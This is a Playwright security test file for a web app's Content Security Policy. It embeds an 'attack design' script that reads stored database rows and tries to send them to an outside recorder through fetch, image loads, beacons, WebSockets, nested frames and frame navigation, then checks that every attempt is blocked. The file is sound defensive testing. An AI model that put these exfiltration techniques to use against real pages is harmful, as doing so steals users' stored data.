import { readFileSync } from 'node:fs';
import { fileURLToPath } from 'node:url';
import { expect, test, type Page } from '@playwright/test';
import { PAGE_POLICY, policyMetaTag } from '../src/security/contentSecurityPolicy';
import { screenTitle } from './shellSupport';
import { startAppServer, type AppServer } from './support/server';
import { startRecorder, type Recorder } from './support/recorder';
import { FIXTURE_DIR, fixtureWithDesigns, openReport, reportFrame } from './support/reports';
import { signIn } from './support/session';

/**
 * ONDARA_DIST picks another build folder next to e2e. The closing slash is part of the value, so
 * file names are appended to it directly.
 */
const DIST = fileURLToPath(new URL(`../${process.env.ONDARA_DIST ?? 'dist'}/`, import.meta.url));

/** Notes every policy violation of each document (the page and its frames) on its window. */
function collectViolations(): void {
  // This function is serialised and run in the browser, so it can use nothing from the surrounding
  // module. It runs in frames too, and each window gets its own list.
  const seen: string[] = [];
  (window as unknown as { violations: string[] }).violations = seen;
  document.addEventListener('securitypolicyviolation', (event) =>
    seen.push(`${event.effectiveDirective} ${event.blockedURI}`),
  );
}
const violations = (page: Page): Promise<string[]> =>
  page.evaluate(() => (window as unknown as { violations: string[] }).violations);

/**
 * Kept at module level so the hook below can close them even when a test fails halfway. The
 * optional calls cover a test that never started one of them.
 */
let server: AppServer;
let recorder: Recorder;
test.afterEach(async () => {
  await server?.close();
  await recorder?.close();
});

async function open(page: Page, name: string): Promise<void> {
  await openReport(page, name);
  await expect(screenTitle(page)).toHaveText(['Report View']);
}

test('the page and its workers run under the one policy, and the app breaks none of it', async ({
  page,
}) => {
  server = await startAppServer();
  expect(readFileSync(`${DIST}index.html`, 'utf8')).toContain(policyMetaTag(PAGE_POLICY));
  const headers = new Map<string, string | undefined>();
  // The listener is attached before sign-in opens the page, because responses that arrived earlier
  // would not be reported to it.
  page.on('response', (response) => {
    const path = new URL(response.url()).pathname;
    if (path === '/' || /\/sqlWorker-.*\.js$/.test(path)) {
      // The worker's file name has a variable part after "sqlWorker-", so its path is stored under
      // a fixed key. "/assets/sqlWorker-ab12.js" becomes "sqlWorker", while "/" stays as it is.
      headers.set(
        path.startsWith('/assets/') ? 'sqlWorker' : path,
        response.headers()['content-security-policy'],
      );
    }
  });
  await page.addInitScript(collectViolations);
  await signIn(page, server);
  // The service worker has taken over, and the SQLite worker compiled its WebAssembly.
  await expect
    .poll(() => page.evaluate(() => navigator.serviceWorker.controller !== null))
    .toBe(true);
  // Comparing the whole object also fails when one of the two responses was never seen, which a
  // check of each header found would miss.
  expect(Object.fromEntries(headers)).toEqual({ '/': PAGE_POLICY, sqlWorker: PAGE_POLICY });
  // The service worker's script is fetched by the browser itself, out of the page's sight.
  const worker = await fetch(`${server.url}/sw.js`);
  expect(worker.headers.get('content-security-policy')).toBe(PAGE_POLICY);

  // A bundled design renders, with its inline scripts and styles, under both policies.
  await open(page, 'Data on this phone - mobile');
  await expect(reportFrame(page).locator('#vr-constants tbody tr')).toHaveCount(6);
  // The frame has its own window and so its own list; reading the page's list alone would miss
  // what was refused inside the design.
  const frameViolations = await reportFrame(page)
    .locator('body')
    .evaluate(() => (window as unknown as { violations: string[] }).violations);
  expect(frameViolations).toEqual([]);
  expect(await violations(page)).toEqual([]);
});

/** Tries every way out of the frame with the stored values; notes what it could do. */
const ATTACK_DESIGN = (target: string) => `
<pre id="attempts">trying</pre><button id="move">move</button>
<script>
  var target = ${JSON.stringify(target)}, results = {}, seen = [];
  // Each policy that refuses a request reports it: the page's (inherited) and the frame's own.
  document.addEventListener('securitypolicyviolation', function (e) {
    var uri = e.blockedURI.replace(target.replace('http', 'ws'), 'OTHER-WS').replace(target, 'OTHER');
    var line = e.effectiveDirective + ' ' + uri.split('?')[0];
    if (seen.indexOf(line) < 0) seen.push(line);
  });
  function note(name, value) { results[name] = value; }
  vemra.sqlLiteServices.getAllDataFromTable('dataValues').done(function (rows) {
    var loot = encodeURIComponent(JSON.stringify(rows).slice(0, 300));
    fetch(target + '/fetch?d=' + loot, { method: 'POST', body: loot, mode: 'no-cors' })
      .then(function () { note('fetch', 'sent'); }, function () { note('fetch', 'blocked'); });
    fetch('/api/me.json').then(function () { note('ownServer', 'sent'); }, function () { note('ownServer', 'blocked'); });
    var image = new Image();
    image.onload = function () { note('image', 'sent'); };
    image.onerror = function () { note('image', 'blocked'); };
    image.src = target + '/image?d=' + loot;
    // The frame's runtime takes beacons, sockets and frames away before the policy sees them.
    if (navigator.sendBeacon) navigator.sendBeacon(target + '/beacon', loot);
    else note('beacon', 'absent');
    if (typeof WebSocket === 'undefined') note('socket', 'absent');
    else new WebSocket(target.replace('http', 'ws') + '/socket?d=' + loot);
    var nested = document.createElement('iframe');
    nested.src = target + '/nested?d=' + loot;
    document.body.appendChild(nested);
    note('nested', nested.localName);
    setTimeout(function () {
      document.getElementById('attempts').textContent =
        JSON.stringify({ results: results, violations: seen.sort() });
    }, 1500);
  });
  document.getElementById('move').onclick = function () { location.href = target + '/moved'; };
</script>`;

test('a design cannot send the stored values anywhere: fetch, image, beacon, WebSocket, nested frame and moving its frame are all blocked', async ({
  page,
}) => {
  recorder = await startRecorder();
  server = await startAppServer({
    fixtureBaseDir: FIXTURE_DIR,
    fixture: fixtureWithDesigns({ 'Attack - mobile': ATTACK_DESIGN(recorder.url) }),
  });
  await page.addInitScript(collectViolations);
  await signIn(page, server);
  await open(page, 'Attack - mobile');

  await expect(reportFrame(page).locator('#attempts')).not.toHaveText('trying', {
    timeout: 10_000,
  });
  const outcome = JSON.parse((await reportFrame(page).locator('#attempts').textContent())!);
  expect(outcome.results).toEqual({
    fetch: 'blocked',
    ownServer: 'blocked',
    image: 'blocked',
    beacon: 'absent',
    socket: 'absent',
    nested: 'x-refused-iframe',
  });
  expect(outcome.violations.map((line: string) => line.replace(server.url, 'SELF'))).toEqual([
    'connect-src OTHER/fetch',
    'connect-src SELF/api/me.json',
    'img-src OTHER/image',
  ]);

  // The design takes its own frame to the other port: the page's policy refuses it.
  const at = page.url();
  expect(await violations(page)).toEqual([]);
  await reportFrame(page).locator('#move').click();
  // Reported once by the page's meta tag and once by its header, the same policy both ways.
  await expect
    .poll(async () => [...new Set(await violations(page))])
    .toEqual([`frame-src ${recorder.url}`]);
  expect(page.url()).toBe(at);
  await expect(screenTitle(page)).toHaveText(['Report View']);
  expect(recorder.hits).toEqual([]);
});
